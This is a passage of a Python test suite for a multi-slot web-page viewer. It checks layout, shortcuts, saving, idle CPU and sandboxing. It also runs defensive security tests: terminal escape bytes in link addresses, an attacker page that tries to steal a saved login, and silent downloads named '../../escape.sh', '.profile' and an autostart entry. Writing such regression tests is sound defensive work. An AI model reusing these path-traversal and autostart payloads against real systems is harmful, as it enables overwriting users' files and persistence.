            if (ord(c) < 0x20 and c != "\n") or 0x7F <= ord(c) <= 0x9F][:10]


def scenario_hostile_links_keep_stderr_clean(ctx):
    """A page floods links whose addresses carry ESC, CSI (two-byte C1 too),
    BEL and DEL while every launch of the system browser fails: stderr
    holds none of those bytes, and the flood leaves a handful of lines."""
    program = ctx.program
    install_failing_opener(ctx)
    urls = [ctx.server.url("/hostile-links.html")] + [ctx.server.url(f"/slot{i}.html") for i in (2, 3, 4)]
    program.write_config(urls)
    program.start()

    def posted():
        return max([int(report["posted"][0]) for report in list(ctx.server.reports) if "posted" in report] + [0])

    # Each of the player's clicks lets one of the links through, to the
    # failing system browser.
    wait_for("the page's flood to start", lambda: posted() >= 200, 30, 0.3)
    for _ in range(3):
        ctx.screen.click_colour((208, 32, 96), "the hostile page")
        time.sleep(0.3)
    # Long enough for thousands of failure lines, had each launch its own.
    wait_for("the page's flood", lambda: posted() >= 4000, 60, 0.3)
    program.close()
    with open(program.stderr_path, "rb") as written:
        raw = written.read()
    found = terminal_commands_in(raw)
    if found:
        raise Failure(f"stderr holds what a terminal acts on: {found}")
    text = raw.decode("utf-8")
    link_lines = [line for line in text.splitlines() if "Links externos" in line or "URL externa" in line]
    print(f"hostile links: {posted()} posted, {len(link_lines)} link lines on stderr")
    if len(link_lines) > 12:
        raise Failure(f"{len(link_lines)} lines for one flood: {link_lines[:5]}")
    # Posted as written, or percent-encoded by the page's own window.open.
    for line in link_lines:
        if "example.org" in line and "\\x1b[2K" not in line and "%1B[2K" not in line:
            raise Failure(f"an address is not shown escaped: {line!r}")
    if not any("URL externa" in line and "example.org" in line for line in link_lines):
        raise Failure(f"no clicked link reached the failing system browser: {link_lines}")
    # The flood never paused, so the count of its dropped links was still
    # held back when the window closed: the program's end writes it.
    if not any(re.fullmatch(r"Links externos da janela 1 descartados \(e mais \d+ vezes\)", line)
               for line in link_lines):
        raise Failure(f"the dropped links were not counted at the end: {link_lines}")


def scenario_page_posts_no_shortcuts(ctx):
    """A page posting every shortcut changes neither the view nor the
    settings; a real Ctrl+2 pressed in that page opens and maximises slot 2,
    once."""
    program, screen, display, server = ctx.program, ctx.screen, ctx.display, ctx.server
    urls = [server.url("/keys.html")] + [server.url(f"/slot{i}.html") for i in (2, 3, 4)]
    program.write_config(urls, active=(True, False, False, False))
    with open(program.config_path, "rb") as stored:
        settings_before = stored.read()
    program.start()
    wait_for("30 rounds of posted shortcuts", lambda: page_rounds(server) >= 30, 30, 0.5)
    shot = screen.shot("posted-shortcuts")
    shares = [screen.page_share(shot, rgb) for rgb in PAGE_COLOURS]
    if not 0.08 < shares[0] < 0.35 or any(shares[1:]):
        raise Failure(f"posted shortcuts changed the view: page colour shares {shares} ({shot.path})")
    with open(program.config_path, "rb") as stored:
        if stored.read() != settings_before:
            raise Failure("posted shortcuts rewrote config.json")

    screen.click_colour(PAGE_COLOURS[0], "slot 1's page")
    time.sleep(0.5)
    display.xdotool("key", "--clearmodifiers", "ctrl+2")
    screen.maximised(1)
    # A second action (the key coming back, or the page's posts) would
    # return to the grid.
    time.sleep(1.5)
    screen.maximised(1)
    if program.close() != 0:
        raise Failure("the program did not end with status 0")
    with open(program.config_path) as stored:
        active = [slot["active"] for slot in json.load(stored)["slots"]]
    if active != [True, True, False, False]:
        raise Failure(f"slots active after Ctrl+2: {active}")


def scenario_close_saves_addresses(ctx):
    """Closing writes config.json once, with each slot's last address."""
    program, screen = ctx.program, ctx.screen
    urls = [ctx.server.url("/slot1.html"), ctx.server.url("/slot2.html"),
            ctx.server.url("/moving.html"), ctx.server.url("/slot4.html")]
    program.write_config(urls)
    written = os.stat(program.config_path)
    program.start()
    wait_for("slot 3's page to move on", lambda: "/moved.html" in ctx.server.requests, 20)
    time.sleep(1.5)
    now = os.stat(program.config_path)
    if (now.st_mtime_ns, now.st_ino) != (written.st_mtime_ns, written.st_ino):
        raise Failure("config.json was written before the window closed")
    if program.close() != 0:
        raise Failure("the program did not end with status 0")
    with open(program.config_path) as saved:
        config = json.load(saved)
    got = [slot["url"] for slot in config["slots"]]
    expected = urls[:2] + [ctx.server.url("/moved.html"), urls[3]]
    if got != expected:
        raise Failure(f"saved addresses {got}, expected {expected}")
    del screen


def scenario_silent_page(ctx):
    """A page that never answers leaves the program drawing and responsive."""
    program, screen, display = ctx.program, ctx.screen, ctx.display
    urls = [ctx.server.url("/slot1.html"), ctx.server.url("/slot2.html"),
            ctx.server.url("/slot3.html"), ctx.server.url("/silent")]
    program.write_config(urls)
    program.start()
    screen.wait_for_shares("three pages in the grid",
                           lambda i, share: share == 0.0 if i == 3 else 0.08 < share < 0.35)
    send_keys(display, program, "ctrl+3")
    screen.maximised(2)
    send_keys(display, program, "ctrl+4")
    # Slot 4 has nothing to show, but the view changes at once.
    screen.wait_for_shares("slot 4 maximised, its page silent", lambda i, share: share == 0.0)
    send_keys(display, program, "ctrl+g")
    screen.wait_for_shares("back in the grid",
                           lambda i, share: share == 0.0 if i == 3 else 0.08 < share < 0.35)
    if program.close() != 0:
        raise Failure("the program did not end with status 0")


def scenario_sandbox_off_without_bwrap(ctx):
    """Where bubblewrap cannot run, pages run unsandboxed and one line says so."""
    program, screen = ctx.program, ctx.screen
    empty = os.path.join(ctx.root, "empty-path")
    os.makedirs(empty, exist_ok=True)
    program.env["PATH"] = empty
    program.write_config([ctx.server.url(f"/slot{i}.html") for i in range(1, 5)])
    program.start()
    screen.grid_shown()
    if program.close() != 0:
        raise Failure("the program did not end with status 0")
    lines = [line for line in program.stderr_text().splitlines() if "sandbox" in line]
    if len(lines) != 1 or "off" not in lines[0]:
        raise Failure(f"expected one line about the sandbox being off, got {lines}")


FAILURE_LINE = "Falha ao criar WebView da janela {}: "

RELOADING_PAGE = """<!doctype html><title>reloading</title>
<body style="margin:0;background:rgb(208,32,208)"><script>
setTimeout(() => location.reload(), 400);
</script></body>"""


def flatpak_info_guard():
    """Fails the scenario when a run left /.flatpak-info behind: WebKit then
    takes every program on the machine for a Flatpak app."""
    existed = os.path.exists("/.flatpak-info")

    def check():
        if not existed and os.path.exists("/.flatpak-info"):
            raise Failure("the run left /.flatpak-info at the file system's root")
    return check


def process_cpu_seconds(pid):
    """User and system CPU time the process has used so far."""
    with open(f"/proc/{pid}/stat") as stat:
        fields = stat.read().rsplit(")", 1)[1].split()
    return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")


def idle_cpu_share(pid, seconds):
    """The share of one core the process used over `seconds` of wall time."""
    start_cpu, start = process_cpu_seconds(pid), time.monotonic()
    time.sleep(seconds)
    return (process_cpu_seconds(pid) - start_cpu) / (time.monotonic() - start)


def scenario_unusable_profile_folder(ctx):
    """A slot whose profile folder is a file reports the failure line once,
    shows it in its cell, and the program idles while the slot waits for its
    next attempts; the other slots and the interface keep working and closing
    saves."""
    program, screen, display = ctx.program, ctx.screen, ctx.display
    check_root = flatpak_info_guard()
    sessions = os.path.join(program.root, "data", "brindova", "sessions")
    os.makedirs(sessions, exist_ok=True)
    with open(os.path.join(sessions, "slot-2"), "w") as blocker:
        blocker.write("not a folder")
    program.write_config([ctx.server.url(f"/slot{i}.html") for i in range(1, 5)])
    written = os.stat(program.config_path)
    program.start()
    screen.wait_for_shares("three pages in the grid, slot 2 without a browser",
                           lambda i, share: share == 0.0 if i == 1 else 0.08 < share < 0.35)

    # The reason stands in slot 2's cell, below its header: light text on the
    # dark panel, where the other cells show their pages.
    x, y, w, h = screen.window_box()
    cell = (x + w // 2 + 8, y + 28 + 24 + 8, w // 2 - 16, h // 2 - 28 - 24 - 16)
    shot = screen.shot("slot-2-says-why")
    light = sum(1 for py in range(cell[1], cell[1] + cell[3], 2) for px in range(cell[0], cell[0] + cell[2], 2)
                if min(shot.pixel(px, py)) >= 0xC0)
    if light < 40:
        raise Failure(f"no failure text in slot 2's cell ({light} light pixels, {shot.path})")

    # Several retry pauses go by: the program sleeps between its attempts.
    time.sleep(4)
    share = idle_cpu_share(program.process.pid, 6)
    print(f"idle CPU with slot 2 failing: {share * 100:.2f} % of a core", file=sys.stderr)
    if share > 0.03:
        raise Failure(f"the program does not idle while slot 2 waits: {share * 100:.1f} % of a core")

    send_keys(display, program, "ctrl+3")
    screen.maximised(2)
    send_keys(display, program, "ctrl+g")
    screen.wait_for_shares("back in the grid",
                           lambda i, share: share == 0.0 if i == 1 else 0.08 < share < 0.35)
    if not program.running():
        raise Failure("the program ended")
    if program.close() != 0:
        raise Failure("the program did not end with status 0")
    lines = program.stderr_text().splitlines()
    failures = [line for line in lines if line.startswith("Falha ao criar WebView")]
    if len(failures) != 1 or not failures[0].startswith(FAILURE_LINE.format(2)):
        raise Failure(f"expected the failure line of slot 2 once, got {failures}")
    now = os.stat(program.config_path)
    if (now.st_mtime_ns, now.st_ino) == (written.st_mtime_ns, written.st_ino):
        raise Failure("closing did not save config.json")
    with open(program.config_path) as saved:
        if [slot["id"] for slot in json.load(saved)["slots"]] != [1, 2, 3, 4]:
            raise Failure("config.json lost a slot")
    check_root()


def page_processes(pid):
    """The program's page processes: slot index -> process id. Each sandbox
    holds its slot's profile folder; without the sandbox the slots' processes
    start in slot order."""
    parents = {}
    for entry in os.listdir("/proc"):
        if not entry.isdigit():
            continue
        try:
            with open(f"/proc/{entry}/stat") as stat:
                parents[int(entry)] = int(stat.read().rsplit(")", 1)[1].split()[1])
        except OSError:
            continue
    family, grew = {pid}, True
    while grew:
        grew = False
        for child, parent in parents.items():
            if parent in family and child not in family:
                family.add(child)
                grew = True
    found, unplaced = {}, []
    for candidate in sorted(family - {pid}):
        try:
            with open(f"/proc/{candidate}/comm") as comm:
                if comm.read().strip() != "WebKitWebProces":
                    continue
            with open(f"/proc/{candidate}/mountinfo") as mounts:
                text = mounts.read()
        except OSError:
            continue
        slot = next((i for i in range(4) if f"sessions/slot-{i + 1} " in text), None)
        if slot is None:
            unplaced.append(candidate)
        else:
            found[slot] = candidate
    if not found and len(unplaced) == 4:
        found = dict(enumerate(unplaced))
    return found


def page_reports(server, name):
    """Each report of page `name`: its document's own clock in milliseconds."""
    return [int(r["t"][0]) for r in list(server.reports) if r.get("page") == [name]]


def scenario_page_process_killed_comes_back(ctx):
    """Killing the page process of slot 2 reloads its page within a few
    seconds, with one line on the standard error stream; the other slots'
    pages run on in the same documents."""
    program, screen = ctx.program, ctx.screen
    names = ["one", "two", "three", "four"]
    for i, name in enumerate(names):
        ctx.server.add_page(f"/count{i + 1}.html", counting_page(PAGE_COLOURS[i], name))
    program.write_config([ctx.server.url(f"/count{i}.html") for i in range(1, 5)])
    program.start()
    screen.grid_shown()
    wait_for("every page reporting", lambda: all(len(page_reports(ctx.server, n)) >= 2 for n in names))

    processes = wait_for("the four page processes", lambda: (lambda p: p if len(p) == 4 else None)(
        page_processes(program.process.pid)))
    before = {name: page_reports(ctx.server, name)[-1] for name in names}
    reported = len(page_reports(ctx.server, "two"))
    os.kill(processes[1], signal.SIGKILL)
    killed_at = time.monotonic()

    def new_document():
        # A new document has a clock of its own: its reports read less time.
        return any(t < before["two"] for t in page_reports(ctx.server, "two")[reported:])

    wait_for("slot 2's page back", new_document, timeout=15, interval=0.1)
    back_after = time.monotonic() - killed_at
    print(f"slot 2's page reported again {back_after:.2f} s after its process was killed", file=sys.stderr)
    if back_after > 5:
        raise Failure(f"slot 2's page came back only after {back_after:.1f} s")
    screen.grid_shown()

    time.sleep(2)
    for name in ("one", "three", "four"):
        after = [t for t in page_reports(ctx.server, name)]
        resumed = after[after.index(before[name]):]
        if len(resumed) < 4 or any(b <= a for a, b in zip(resumed, resumed[1:])):
            raise Failure(f"page {name} did not run on in its own document: {resumed}")
    if not program.running():
        raise Failure("the program ended")
    if program.close() != 0:
        raise Failure("the program did not end with status 0")
    ended = [line for line in program.stderr_text().splitlines() if "terminou" in line]
    if len(ended) != 1 or not ended[0].startswith("O processo da página da janela 2 terminou ("):
        raise Failure(f"expected one line for slot 2's page process, got {ended}")


def scenario_stale_session_bus(ctx):
    """A session-bus address whose socket folder is gone: the pages still
    start (WebKit's sandbox would otherwise abort the program) and one line
    says the bus is not used."""
    program, screen = ctx.program, ctx.screen
    check_root = flatpak_info_guard()
    program.env["DBUS_SESSION_BUS_ADDRESS"] = "unix:path=" + os.path.join(program.root, "gone", "bus")
    program.env["AT_SPI_BUS_ADDRESS"] = "unix:path=" + os.path.join(program.root, "gone", "at-spi")
    program.write_config([ctx.server.url(f"/slot{i}.html") for i in range(1, 5)])
    program.start()
    screen.grid_shown()
    if program.close() != 0:
        raise Failure("the program did not end with status 0")
    lines = [line for line in program.stderr_text().splitlines() if "session bus" in line]
    if len(lines) != 1 or "gone" not in lines[0]:
        raise Failure(f"expected one line about the session bus, got {lines}")
    check_root()


def scenario_no_helper_outlives(ctx):
    """Without any session bus, nothing the program started (an autolaunched
    bus, accessibility helpers) keeps running after it ends."""
    program, screen = ctx.program, ctx.screen
    for name in ("DBUS_SESSION_BUS_ADDRESS", "NO_AT_BRIDGE", "AT_SPI_BUS_ADDRESS"):
        program.env.pop(name, None)
    runtime = os.path.join(program.root, "runtime")
    os.makedirs(runtime, mode=0o700, exist_ok=True)
    program.env["XDG_RUNTIME_DIR"] = runtime
    program.write_config([ctx.server.url(f"/slot{i}.html") for i in range(1, 5)])
    program.start()
    screen.grid_shown()
    if program.close() != 0:
        raise Failure("the program did not end with status 0")
    try:
        wait_for("the program's helpers to end", lambda: not helper_processes(program.root), 10)
    except Failure:
        left = helper_processes(program.root)
        # They were started for this run: end them, so the failure leaves
        # nothing behind either.
        for pid, _ in left:
            try:
                os.kill(pid, signal.SIGTERM)
            except OSError:
                pass
        raise Failure(f"still running after the program ended: {left}")


def scenario_minimised_draws_nothing(ctx):
    """A minimised window presents nothing, although a page keeps reporting
    loads; restoring draws again at once."""
    program, screen, display = ctx.program, ctx.screen, ctx.display
    log = count_frames(program, build_frame_counter(ctx.root))
    ctx.server.add_page("/reloading.html", RELOADING_PAGE)
    program.write_config([ctx.server.url("/reloading.html")] +
                         [ctx.server.url(f"/slot{i}.html") for i in range(2, 5)])
    program.start()
    screen.wait_for_shares("four pages in the grid", lambda i, share: 0.02 < share < 0.35)
    begin = time.time()
    wait_for("frames while the page reloads", lambda: frames_between(log, begin, time.time()) >= 2, 10)

    # Without a window manager, unmapping the window is what minimising does
    # to it: GDK reports it iconified.
    display.xdotool("windowunmap", "--sync", program.window)
    time.sleep(1.0)
    begin = time.time()
    reloads = len([path for path in ctx.server.requests if path == "/reloading.html"])
    time.sleep(4.0)
    end = time.time()
    reloaded = len([path for path in ctx.server.requests if path == "/reloading.html"]) - reloads
    if reloaded < 2:
        raise Failure(f"the page reloaded {reloaded} times while minimised; the test needs it busy")
    drawn = frames_between(log, begin, end)
    if drawn != 0:
        raise Failure(f"{drawn} frames presented while minimised")

    display.xdotool("windowmap", "--sync", program.window)
    restored = time.time()
    wait_for("a frame after restoring", lambda: frames_between(log, restored, time.time()) >= 1, 5, 0.05)
    screen.wait_for_shares("the grid after restoring", lambda i, share: 0.02 < share < 0.35)
    if program.close() != 0:
        raise Failure("the program did not end with status 0")


# [SECTION] pages that keep their pace: minimised, in frames, offline

def counting_page(rgb, name, extra=""):
    """A game-like page: a chain of animation frames whose count, last frame
    id (the page script's own start above 900000) and clock it reports every
    half second."""
    return f"""<!doctype html><title>{name}</title>
<body style="margin:0;background:rgb{rgb};height:100vh">{extra}<script>
let frames = 0;
let id = 0;
const frame = () => {{ frames++; id = requestAnimationFrame(frame); }};
requestAnimationFrame(frame);
const embed = () => {{ const e = document.getElementById('embed'); return e ? e.getAttribute('src') : ''; }};
setInterval(() => fetch('/report?page={name}&frames=' + frames + '&id=' + id +
  '&t=' + Math.round(performance.now()) + '&embed=' + encodeURIComponent(embed())), 500);
</script></body>"""


class Pace:
    def __init__(self, per_second, last_id, embed):
        self.per_second, self.last_id, self.embed = per_second, last_id, embed

    def __repr__(self):
        return f"{self.per_second:.1f} frames/s, last id {self.last_id}, embed {self.embed!r}"


def paces(reports, names):
    """Each page's frames per second by its own clock, over the reports given."""
    found = {}
    for name in names:
        mine = [r for r in reports if r.get("page") == [name]]
        if len(mine) < 2:
            raise Failure(f"{name} sent {len(mine)} reports in the measured time")
        first, last = mine[0], mine[-1]
        seconds = (int(last["t"][0]) - int(first["t"][0])) / 1000.0
        if seconds < 3:
            raise Failure(f"{name}'s reports span only {seconds} s")
        frames = int(last["frames"][0]) - int(first["frames"][0])
        found[name] = Pace(frames / seconds, int(last["id"][0]), last.get("embed", [""])[0])
    return found


def measure(server, names, seconds):
    """The pages' paces over `seconds`, after a second for a change to settle."""
    time.sleep(1.0)
    begin = len(server.reports)
    time.sleep(seconds)
    return paces(server.reports[begin:len(server.reports)], names)


def check_paces(what, measured, expected):
    """expected: name -> (lowest, highest frames per second, throttled by the
    page script)."""
    print(f"{what}: {measured}", file=sys.stderr)
    for name, (low, high, throttled) in expected.items():
        pace = measured[name]
        if not low <= pace.per_second <= high:
            raise Failure(f"{what}: {name} ran {pace}, expected {low} to {high} frames/s")
        if (pace.last_id > 900000) != throttled:
            raise Failure(f"{what}: {name} ran {pace}, expected its frames "
                          f"{'throttled' if throttled else 'native'}")


def scenario_minimised_pages_keep_pace(ctx):
    """With the window minimised for ten seconds, every page keeps the pace
    of its mode: the eco grid's, then the maximised slot's own and the hidden
    slots' two frames a second. Covered by another window, too."""
    program, screen, display, server = ctx.program, ctx.screen, ctx.display, ctx.server
    names = [f"slot{i}" for i in range(1, 5)]
    for i, name in enumerate(names):
        server.add_page(f"/{name}-count.html", counting_page(PAGE_COLOURS[i], name))
    program.write_config([server.url(f"/{name}-count.html") for name in names], eco=True)
    program.start()
    screen.grid_shown()

    # Without a window manager, unmapping the window is what minimising does
    # to it: GDK reports it iconified.
    display.xdotool("windowunmap", "--sync", program.window)
    grid = measure(server, names, 10)
    display.xdotool("windowmap", "--sync", program.window)
    # The eco grid: about 20 frames a second each.
    check_paces("minimised eco grid", grid, {name: (8, 30, True) for name in names})

    screen.grid_shown()
    send_keys(display, program, "ctrl+1")
    screen.maximised(0)
    display.xdotool("windowunmap", "--sync", program.window)
    maximised = measure(server, names, 10)
    display.xdotool("windowmap", "--sync", program.window)
    # Native frames (about 60 a second here); the ids tell them from throttled ones.
    expected = {"slot1": (15, 1000, False)}
    expected.update({name: (0.8, 4, True) for name in names[1:]})
    check_paces("minimised with slot 1 maximised", maximised, expected)
    screen.maximised(0)
    with Cover():
        if screen.page_share(screen.shot("covered"), PAGE_COLOURS[0]) != 0.0:
            raise Failure("the cover does not hide the program's window")
        covered = measure(server, names, 5)
    check_paces("covered with slot 1 maximised", covered, expected)
    if program.close() != 0:
        raise Failure("the program did not end with status 0")


def scenario_frame_in_eco_grid(ctx):
    """A game inside a frame of another origin runs at the eco grid's pace
    and its embedded stream player is blanked; maximised, it runs freely."""
    program, screen, display, server = ctx.program, ctx.screen, ctx.display, ctx.server
    other_origin = f"http://localhost:{server.port}"
    server.add_page("/host.html", f"""<!doctype html><title>host</title>
<body style="margin:0;background:rgb{PAGE_COLOURS[0]};height:100vh">
<iframe src="{other_origin}/game.html" style="width:320px;height:200px;border:0"></iframe></body>""")
    server.add_page("/game.html", counting_page(
        (0x30, 0x30, 0x30), "game", '<iframe id="embed" src="/player.html?channel=twitch.tv/someone"></iframe>'))
    server.add_page("/player.html", "<!doctype html><title>player</title><p>live</p>")
    program.write_config([server.url("/host.html")] + [server.url(f"/slot{i}.html") for i in range(2, 5)])
    program.start()
    screen.wait_for_shares("the host page and three pages in the grid", lambda i, share: 0.02 < share < 0.35)
    wait_for("the game's reports", lambda: any(r.get("page") == ["game"] for r in list(server.reports)), 20)

    check_paces("frame in the eco grid", measure(server, ["game"], 5), {"game": (8, 30, True)})
    last = [r for r in server.reports if r.get("page") == ["game"]][-1]
    if last.get("embed") != ["about:blank"]:
        raise Failure(f"the stream player inside the frame was not blanked: {last}")

    send_keys(display, program, "ctrl+1")
    screen.wait_for_shares("the host page maximised",
                           lambda i, share: share > 0.3 if i == 0 else share == 0.0)
    # WebKit itself runs a frame of another origin that was never clicked at
    # about 30 frames a second; the page script no longer throttles it.
    check_paces("frame in the maximised slot", measure(server, ["game"], 5), {"game": (15, 1000, False)})
    if program.close() != 0:
        raise Failure("the program did not end with status 0")


def closed_port():
    """A port on 127.0.0.1 that nothing listens on."""
    with socket.socket(socket.AF_INET, socket.SOCK_STREAM) as probe:
        probe.bind(("127.0.0.1", 0))
        return probe.getsockname()[1]


def luminance(rgb):
    def channel(value):
        c = value / 255.0
        return c / 12.92 if c <= 0.03928 else ((c + 0.055) / 1.055) ** 2.4
    r, g, b = rgb
    return 0.2126 * channel(r) + 0.7152 * channel(g) + 0.0722 * channel(b)


def contrast(a, b):
    la, lb = luminance(a), luminance(b)
    return (max(la, lb) + 0.05) / (min(la, lb) + 0.05)


def scenario_offline_error_page(ctx):
    """A slot whose address cannot be reached shows readable text: light on
    the slot's background, not black on it."""
    program, screen, server = ctx.program, ctx.screen, ctx.server
    program.write_config([f"http://127.0.0.1:{closed_port()}/jogar"] +
                         [server.url(f"/slot{i}.html") for i in range(2, 5)])
    program.start()
    screen.wait_for_shares("three pages in the grid", lambda i, share: share == 0.0 if i == 0 else 0.08 < share < 0.35)
    background = hex_rgb("#0F1117")
    last = {}

    def readable():
        shot = screen.shot("offline-slot")
        # Slot 1's page: the columns of slot 3's page below it, the rows of
        # slot 2's page beside it.
        below = shot.find(PAGE_COLOURS[2])
        beside = shot.find(PAGE_COLOURS[1])
        if not below or not beside:
            return False
        x0, x1 = min(p[0] for p in below), max(p[0] for p in below)
        y0, y1 = min(p[1] for p in beside), max(p[1] for p in beside)
        pixels = [shot.pixel(x, y) for y in range(y0, y1 + 1, 2) for x in range(x0, x1 + 1, 2)]
        bright = [p for p in pixels if luminance(p) > 0.4]
        last.update(shot=shot.path, background=pixels.count(background) / len(pixels), bright=len(bright),
                    best=max((contrast(p, background) for p in pixels), default=1.0))
        return last["background"] > 0.6 and last["bright"] > 100 and last["best"] >= 7.0

    try:
        wait_for("readable error text in slot 1", readable, 30, 0.5)
    except Failure as failure:
        raise Failure(f"{failure}: {last}")
    print(f"offline slot: {last}", file=sys.stderr)
    if program.close() != 0:
        raise Failure("the program did not end with status 0")


def scenario_hostile_page_gets_and_plants_no_login(ctx):
    """A page that keeps starting navigations to another origin (redirected
    through its own server, never committing) while it floods the bridge
    neither receives that origin's saved login nor gets a login claimed for it
    to the prompt; that origin's own page in another slot is still filled."""
    program, screen, victim = ctx.program, ctx.screen, ctx.server
    attacker = PageServer(extra_pages={"/attack.html": ATTACK_PAGE.replace("@VICTIM@", victim.url(""))},
                          redirects={"/to-victim-ending": victim.url("/nothing"),
                                     "/to-victim-hanging": victim.url("/silent")})
    ctx.servers.append(attacker)
    urls = [attacker.url("/attack.html"), victim.url("/login.html"),
            attacker.url("/slot3.html"), attacker.url("/slot4.html")]
    program.write_config(urls)
    # Older files hold passwords in plain text; the program still reads them.
    os.makedirs(os.path.dirname(program.credentials_path), exist_ok=True)
    stored = json.dumps({"entries": [
        {"slot_id": slot_id, "origin": victim.url(""), "username": "ana", "password": SECRET}
        for slot_id in (1, 2)]}, indent=2)
    with open(program.credentials_path, "w", encoding="utf-8") as out:
        out.write(stored)
    program.start()

    save_button = hex_rgb("#2E7D32")

    def attack_over():
        if screen.shot("attack").count(save_button) > 100:
            raise Failure("a login claimed for another origin reached the save-password prompt")
        return any("done" in report for report in list(attacker.reports))

    wait_for("the victim's own page filled in slot 2",
             lambda: any(report.get("filled") == [SECRET] for report in list(victim.reports)), 30, 0.3)
    try:
        wait_for("the attack rounds", attack_over, 60, 0.5)
    except Failure as failure:
        raise Failure(f"{failure}; the attacker's server saw {attacker.requests}")
    rounds = sum(1 for path in list(attacker.requests) if path.startswith("/to-victim"))
    if rounds < 11 or "/nothing" not in victim.requests or "/silent" not in victim.requests:
        raise Failure(f"the attack's navigations did not reach the victim's origin ({rounds} rounds)")
    deadline = time.monotonic() + 2.0
    while time.monotonic() < deadline:
        attack_over()
        time.sleep(0.5)
    stolen = [report for report in list(attacker.reports) if "stolen" in report]
    if any(SECRET in value for report in stolen for value in report["stolen"]):
        raise Failure(f"the attacker's page received the victim's saved login: {stolen}")
    if program.close() != 0:
        raise Failure("the program did not end with status 0")
    with open(program.credentials_path, encoding="utf-8") as kept:
        if kept.read() != stored:
            raise Failure("credentials.json changed")


# Attachments a page fetches with no input at all: from the top document,
# from hidden frames, through links with a download attribute (to the
# server, a blob and a data address) and from a frame of another origin. The
# names aim at the player's files: one already in the home folder, one
# climbing out of the download folder, dot files, an autostart entry.
DOWNLOADS_PAGE = """<!doctype html><title>downloads</title>
<body style="margin:0;background:rgb(208,32,208)">
<iframe src="@CROSS@/cross.html" style="width:8px;height:8px;border:0"></iframe>
<script>
const frame = (src) => {
  const f = document.createElement('iframe');
  f.style.display = 'none';
  f.src = src;
  document.body.appendChild(f);
};
const save = (href, name) => {
  const a = document.createElement('a');
  a.href = href;
  a.download = name;
  document.body.appendChild(a);
  a.click();
};
const marker = (name) => 'BRINDOVA-' + 'ATTACHMENT/' + name;
setTimeout(() => {
  for (const path of ['/dl/profile', '/dl/escape', '/dl/keep', '/dl/autostart', '/dl/raw', '/dl/big']) frame(path);
  // One at a time: a later link would stop an earlier one's download.
  setTimeout(() => save('/dl/anchor', 'anchor.txt'), 300);
  setTimeout(() => save(URL.createObjectURL(new Blob([marker('blob')])), 'keep.txt'), 900);
  setTimeout(() => save('data:application/octet-stream,' + marker('data'), '.profile'), 1500);
  setTimeout(() => { location.href = '/dl/top'; }, 2100);
  setTimeout(() => { fetch('/report?alive=1'); }, 3000);
  // Well after the pause that ends the burst of the others, a burst of two
  // hidden frames' downloads, which tell the program of nothing else.
  setTimeout(() => frame('/dl/late'), 12000);
  setTimeout(() => frame('/dl/late-again'), 12300);
}, 300);
</script></body>"""

CROSS_FRAME_PAGE = """<!doctype html><title>cross</title><body><script>
const f = document.createElement('iframe');
f.style.display = 'none';
f.src = '/dl/keep';
document.body.appendChild(f);
const a = document.createElement('a');
a.href = '/dl/anchor';
a.download = 'keep.txt';
document.body.appendChild(a);
a.click();
setTimeout(() => { location.href = '/dl/frame-nav'; }, 500);
</script></body>"""

BIG_ATTACHMENT = 300 << 20


def attachment(name, content_type="text/plain", size=4096):
    return (f'attachment; filename="{name}"', content_type, size)


DOWNLOAD_ATTACHMENTS = {
    "/dl/profile": attachment(".profile"),
    "/dl/escape": attachment("../../escape.sh", "application/x-sh"),
    "/dl/keep": attachment("keep.txt"),
    "/dl/autostart": attachment(".config/autostart/x.desktop", "application/x-desktop"),
    # Shown nowhere: no attachment, but nothing WebKit can show either.
    "/dl/raw": (None, "application/octet-stream", 4096),
    "/dl/big": attachment("big.bin", "application/octet-stream", BIG_ATTACHMENT),
    # A download only because the link says so.
    "/dl/anchor": (None, "text/plain", 4096),
    "/dl/top": attachment("keep.txt"),
    "/dl/frame-nav": attachment("keep.txt"),
    "/dl/late": attachment("keep.txt"),
    "/dl/late-again": attachment("keep.txt"),
}


def tree_state(folder):
    """Every entry under the folder: kind, and the content's digest or the
    link's target."""
    state = {}
    for path, folders, files in os.walk(folder):
        for name in folders + files:
            full = os.path.join(path, name)
            relative = os.path.relpath(full, folder)
            if os.path.islink(full):
                state[relative] = "link " + os.readlink(full)
            elif os.path.isdir(full):
                state[relative] = "folder"
            else:
                with open(full, "rb") as content:
                    state[relative] = hashlib.sha256(content.read()).hexdigest()
    return state


def files_holding(folder, needle, skip=()):
    found = []
    for path, _, files in os.walk(folder):
        for name in files:
            full = os.path.join(path, name)
            if full in skip or os.path.islink(full) or not os.path.isfile(full):
                continue
            with open(full, "rb") as content:
                if needle in content.read():
                    found.append(full)
    return found


def scenario_downloads_write_nothing(ctx):
    """Attachments a page and its frames fetch without any input write
    nothing: the home folder and the download folder keep every entry byte
    for byte (a file named like the download included), no byte of any
    attachment lands anywhere in the program's folders, the large body is
    not fetched whole, and stderr names the downloads: each burst of them by
    its first and a count a few seconds after its last, even when nothing
    else happens in the page."""
    program, server = ctx.program, ctx.server
    cross = PageServer(extra_pages={"/cross.html": CROSS_FRAME_PAGE}, attachments=DOWNLOAD_ATTACHMENTS)
    ctx.servers.append(cross)
    server.add_page("/downloads.html", DOWNLOADS_PAGE.replace("@CROSS@", cross.url("")))
    for path, answer in DOWNLOAD_ATTACHMENTS.items():
        server.add_attachment(path, *answer)
    opened = install_recording_opener(ctx)

    # The engine's and the toolkit's caches go beside the program's other
    # folders, so the home folder holds the player's files alone.
    program.env["XDG_CACHE_HOME"] = os.path.join(ctx.root, "cache")
    home = program.env["HOME"]
    downloads = os.path.join(home, "Downloads")
    os.makedirs(downloads)
    with open(os.path.join(ctx.root, "config", "user-dirs.dirs"), "w") as dirs:
        dirs.write('XDG_DOWNLOAD_DIR="$HOME/Downloads"\n')
    for folder in (home, downloads):
        with open(os.path.join(folder, "keep.txt"), "w") as kept:
            kept.write("the player's own notes\n")
    with open(os.path.join(home, ".profile"), "w") as profile:
        profile.write("export EDITOR=vi\n")
    before = tree_state(home)

    program.write_config([server.url("/downloads.html")] + [server.url(f"/slot{i}.html") for i in (2, 3, 4)])
    program.start()
    late = [server.url("/dl/late"), server.url("/dl/late-again")]
    in_burst = {server.url(path) for path in DOWNLOAD_ATTACHMENTS
                if path not in ("/dl/frame-nav", "/dl/late", "/dl/late-again")}
    in_burst |= {cross.url(path) for path in ("/dl/keep", "/dl/anchor", "/dl/frame-nav")}
    in_burst_count = len(in_burst) + 2  # and the blob and data links

    def cancellation_lines():
        return [line for line in program.stderr_text().splitlines() if line.startswith("Download cancelado na janela 1")]

    def wait_for_count(what, count_line, urls, not_before=None):
